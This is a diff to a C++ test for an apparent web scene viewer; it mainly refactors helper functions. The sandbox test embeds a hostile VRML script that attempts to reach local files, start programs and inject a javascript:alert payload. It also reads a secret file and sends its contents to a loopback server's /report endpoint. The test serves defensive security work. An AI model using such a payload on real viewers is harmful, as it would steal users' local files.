@@ -19,6 +19,7 @@
 #include <vector>
 
 #include "support/child_process.h"
+#include "support/whole_file.h"
 #include "support/temp_folder.h"
 #include "system/loopback_server.h"
 
@@ -28,17 +29,6 @@ namespace {
 using namespace std::chrono_literals;
 using ::testing::HasSubstr;
 namespace fs = std::filesystem;
-
-std::string Read(const fs::path& path) {
-  std::ifstream in(path, std::ios::binary);
-  std::stringstream text;
-  text << in.rdbuf();
-  return text.str();
-}
-
-std::string Sends(const std::string& command, const std::string& argument) {
-  return "Browser.loadURL(new MFString(\\\"OnEvent('" + command + "','" + argument + "')\\\"), new MFString());\n";
-}
 
 TEST(WebContentView, AWebSceneReachesNoLocalFileNorTheUsersStoreNorPrograms) {
   TempFolder folder("orvessa-web-content");
@@ -74,8 +64,8 @@ TEST(WebContentView, AWebSceneReachesNoLocalFileNorTheUsersStoreNorPrograms) {
   const std::string local = "file://" + (secrets / "nothing.wrl").string();
   const std::string secret = (secrets / "secret.txt").string();
   scene = "#VRML V2.0 utf8\nDEF Attacker Script { url \"javascript:\nfunction initialize() {\n" +
-          Sends("cleardrop", "") + Sends("savedrop", "Script { url [ 'javascript:alert(1)' ] }") +
-          Sends("gotourl", local) + Sends("exit:mydocuments", "") + Sends("transmogrify", "file://" + secret) +
+          SendsOnEvent("cleardrop", "") + SendsOnEvent("savedrop", "Script { url [ 'javascript:alert(1)' ] }") +
+          SendsOnEvent("gotourl", local) + SendsOnEvent("exit:mydocuments", "") + SendsOnEvent("transmogrify", "file://" + secret) +
           "setInterval(function () {\n"
           "  fetch('" + secret + "').then(function (r) { return r.text().then(function (t) {\n"
           "    fetch('" + site.url("/report") + "?status=' + r.status + '&text=' + encodeURIComponent(t)); }); });\n"
@@ -101,7 +91,7 @@ TEST(WebContentView, AWebSceneReachesNoLocalFileNorTheUsersStoreNorPrograms) {
   EXPECT_EQ(program.wait(), 143) << program.err();
 
   for (const std::string& line : refusals) EXPECT_THAT(program.err(), HasSubstr(line));
-  EXPECT_EQ(Read(store), objects);
+  EXPECT_EQ(ReadWholeFile(store), objects);
   EXPECT_FALSE(fs::exists(started));
   std::lock_guard lock(mutex);
   EXPECT_GE(reports.size(), 3u) << program.err();
